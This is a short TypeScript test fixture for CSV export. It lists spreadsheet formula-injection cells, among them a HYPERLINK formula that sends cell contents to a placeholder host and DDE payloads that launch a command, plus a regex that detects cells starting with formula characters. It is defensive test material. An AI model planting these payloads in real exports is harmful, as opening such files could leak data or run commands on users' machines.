// Cells that a spreadsheet would run as formulas; every CSV export is tested against them.
export const CELDAS_HOSTILES = [
  '=HYPERLINK("http://ejemplo.invalid/?d="&A1,"ver")',
  "+cmd|' /C calc'!A0",
  "@SUM(1+1)*cmd|' /C calc'!A0",
  "-2+3+cmd|' /C calc'!A0",
  '\t=1+1',
  '\r=1+1',
  '＝1+1',
  '＋1+1',
  '－1+1',
  '＠SUM(1)',
];

/** A cell as a spreadsheet would run it. */
export const esFormula = (celda: string) => /^[=+\-@\t\r\uFF1D\uFF0B\uFF0D\uFF20]/.test(celda);
